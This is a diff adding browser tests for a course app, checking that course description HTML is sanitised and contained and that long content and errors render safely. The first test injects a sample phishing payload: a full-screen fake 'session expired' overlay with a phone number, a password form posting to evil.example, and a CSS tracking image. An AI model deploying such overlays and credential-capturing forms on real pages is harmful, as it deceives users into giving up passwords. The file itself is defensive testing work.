@@ -1,0 +1,177 @@
+// Hostile content stays in its place, in Chromium: a course description that says "cover the whole
+// screen" covers nothing outside its tab, asks for no input and fetches nothing from its styles,
+// while its formatting shows; a long description arrives whole and in order; a reply with an
+// unknown key nested 10,000 deep is read as usual; a 10,000-character error keeps its toast small.
+import { test } from 'node:test';
+import assert from 'node:assert/strict';
+import { appUrl, loggedIn, openPhone, screenshot, service, serviceUrl, useBrowser, visible } from './harness.mjs';
+
+/** The free recorded course opened from the home tab by its first video. */
+const courseId = 102;
+const firstVideo = 'Unit 1 高频动词';
+
+const browser = useBrowser();
+
+async function setDetail(detail) {
+  const res = await fetch(serviceUrl + '/__control/course-detail', {
+    method: 'POST',
+    headers: { 'content-type': 'application/json' },
+    body: JSON.stringify({ course_id: courseId, detail }),
+  });
+  assert.equal(res.status, 200, 'the description switch answers');
+}
+
+async function openDescription(page) {
+  await page.goto(appUrl);
+  await visible(page.getByText(firstVideo)).first().click();
+  const detail = visible(page.locator('[data-route="CourseDetailPage"]'));
+  await detail.getByRole('tab', { name: '详情', selected: true }).waitFor();
+  const box = detail.getByTestId('course-description');
+  await detail.locator('[data-testid="course-description"]:not([aria-busy])').waitFor();
+  return { detail, box };
+}
+
+/** What the user would tap at the middle of each of the app's own controls around the tab. */
+function underTheBars() {
+  const page = document.querySelector('[data-route="CourseDetailPage"]:not([inert])');
+  const targets = {
+    back: page.querySelector('button[aria-label="返回"]'),
+    tabBar: page.querySelector('[role="tablist"]'),
+    consult: page.querySelector('footer button'),
+    mainButton: page.querySelector('footer button:last-child'),
+  };
+  const out = {};
+  for (const [name, el] of Object.entries(targets)) {
+    const r = el.getBoundingClientRect();
+    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
+    out[name] = hit !== null && (hit === el || el.contains(hit));
+  }
+  return out;
+}
+
+const allOwn = { back: true, tabBar: true, consult: true, mainButton: true };
+
+test('a description that would cover the screen stays in its tab, asks for nothing and fetches nothing; its formatting shows', async () => {
+  await service.reset();
+  const tracker = `${serviceUrl}/static/track-${Date.now()}.png`;
+  await setDetail(
+    '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;font-size:40px">登录已过期 请拨打 400-000-0000</div>' +
+      '<form action="https://evil.example/"><p>请重新输入密码</p><input type="password" name="pw"><button>登录</button></form>' +
+      `<p id="mark" style="background:url(${tracker});color:#e53935;text-align:center;font-weight:bold">重点内容</p>` +
+      '<div style="position:sticky;top:0;z-index:99;background:#000;color:#fff">黏住的条</div>' +
+      '<table style="border-collapse:collapse"><tr><td style="border:1px solid #ccc;padding:4px">课时</td></tr></table>',
+  );
+  const { page, problems, context } = await openPhone(browser(), { storage: loggedIn });
+  const fetched = [];
+  page.on('request', (r) => {
+    if (r.url().includes('/static/track-')) fetched.push(r.url());
+  });
+  try {
+    const { detail, box } = await openDescription(page);
+    await box.getByText('登录已过期').waitFor();
+    await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))));
+    assert.deepEqual(await page.evaluate(underTheBars), allOwn, "the app's bars and buttons are what a tap reaches");
+    await screenshot(page, 'contained-description');
+
+    assert.equal(await detail.locator('form, input, button:text-is("登录"), textarea, select').count(), 0, 'no form and no field');
+    const mark = await box.locator('#mark').evaluate((el) => {
+      const s = getComputedStyle(el);
+      return { color: s.color, align: s.textAlign, weight: s.fontWeight, image: s.backgroundImage };
+    });
+    assert.deepEqual(mark, { color: 'rgb(229, 57, 53)', align: 'center', weight: '700', image: 'none' }, 'colour, alignment and weight kept; no picture from the style');
+    assert.equal(await box.locator('td').evaluate((el) => getComputedStyle(el).borderTopWidth), '1px', 'the table keeps its borders');
+    assert.equal(await box.getByText('黏住的条').evaluate((el) => getComputedStyle(el).position), 'static', 'nothing sticks');
+
+    // Should anything positioned ever get past the sanitiser, the box still holds it.
+    const slipped = await box.evaluate((el) => {
+      const cover = document.createElement('div');
+      cover.style.cssText = 'position:fixed;inset:0;z-index:2147483647;background:#f00';
+      el.appendChild(cover);
+      const c = cover.getBoundingClientRect();
+      const view = el.parentElement.getBoundingClientRect();
+      return { top: c.top >= view.top - 0.5 };
+    });
+    await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))));
+    assert.deepEqual(await page.evaluate(underTheBars), allOwn, 'a fixed cover put into the box covers none of the bars');
+    assert.equal(slipped.top, true, 'the cover starts inside the tab');
+
+    await page.waitForTimeout(300);
+    assert.deepEqual(fetched, [], 'no request for the url() of a style');
+    assert.deepEqual(problems, []);
+  } finally {
+    await context.close();
+  }
+});
+
+test('a long description arrives whole: one table of 3,000 rows in order, its styles kept', async () => {
+  await service.reset();
+  const rows = Array.from({ length: 3000 }, (_, i) => `<tr><td>行${i}</td><td style="color:#e53935">值${i}</td></tr>`).join('');
+  const html = `<h3 style="text-align:center">课程表</h3><div style="text-align:center"><table><tbody>${rows}</tbody></table></div><p>末段</p>`;
+  assert.ok(html.length > 150000, 'long enough to be parsed and inserted in many pieces');
+  await setDetail(html);
+  const { page, problems, context } = await openPhone(browser(), { storage: loggedIn });
+  try {
+    const { box } = await openDescription(page);
+    const seen = await box.evaluate((el) => ({
+      start: el.firstElementChild?.localName,
+      tables: el.querySelectorAll('table').length,
+      rows: el.querySelectorAll('table > tbody > tr').length,
+      first: el.querySelector('tr')?.textContent,
+      last: [...el.querySelectorAll('tr')].at(-1)?.textContent,
+      inOrder: [...el.querySelectorAll('tr > td:first-child')].every((td, i) => td.textContent === `行${i}`),
+      red: [...el.querySelectorAll('tr > td:last-child')].every((td) => td.getAttribute('style') === 'color:#e53935'),
+      centred: getComputedStyle(el.querySelector('div')).textAlign,
+      end: el.lastElementChild?.textContent,
+    }));
+    assert.deepEqual(seen, { start: 'h3', tables: 1, rows: 3000, first: '行0值0', last: '行2999值2999', inOrder: true, red: true, centred: 'center', end: '末段' });
+    assert.deepEqual(problems, []);
+  } finally {
+    await context.close();
+  }
+});
+
+test('a reply with an unknown key nested 10,000 deep is logged and read as usual', async () => {
+  await service.reset();
+  const { page, logs, problems, context } = await openPhone(browser(), { storage: loggedIn });
+  try {
+    await service.next('/api/index/', 'deepKey');
+    await page.goto(appUrl);
+    const toast = page.locator('.app-overlay [role="alert"]');
+    await visible(page.getByText(firstVideo)).or(toast).first().waitFor();
+    assert.deepEqual(await toast.allTextContents(), [], 'no error toast');
+    assert.ok(logs.some((l) => l.includes('/api/index/') && l.includes('"junk":{"a":{"a":')), 'the reply was logged');
+    assert.deepEqual(problems, []);
+  } finally {
+    await context.close();
+  }
+});
+
+test('an error text of 10,000 characters keeps the toast to a few lines, cut with an ellipsis', async () => {
+  await service.reset();
+  const { page, context } = await openPhone(browser(), { storage: loggedIn });
+  try {
+    await service.next('/api/index/', 'longError');
+    await page.goto(appUrl);
+    const toast = page.locator('.app-overlay [role="alert"]');
+    await toast.waitFor();
+    const size = await toast.evaluate((el) => {
+      const text = el.lastElementChild;
+      const s = getComputedStyle(text);
+      return {
+        height: el.getBoundingClientRect().height,
+        lines: Math.round(text.clientHeight / parseFloat(s.lineHeight)),
+        cut: text.scrollHeight > text.clientHeight,
+        ellipsis: s.webkitLineClamp,
+        whole: text.textContent.length,
+      };
+    });
+    await screenshot(page, 'contained-toast');
+    assert.ok(size.height < 200, `the toast is ${size.height} px tall`);
+    assert.ok(size.lines >= 2 && size.lines <= 4, `${size.lines} lines shown`);
+    assert.equal(size.cut, true, 'the rest of the text is cut');
+    assert.equal(size.ellipsis, '4', 'cut with an ellipsis after four lines');
+    assert.equal(size.whole, 10000, 'the text itself is whole (for assistive technology)');
+  } finally {
+    await context.close();
+  }
+});
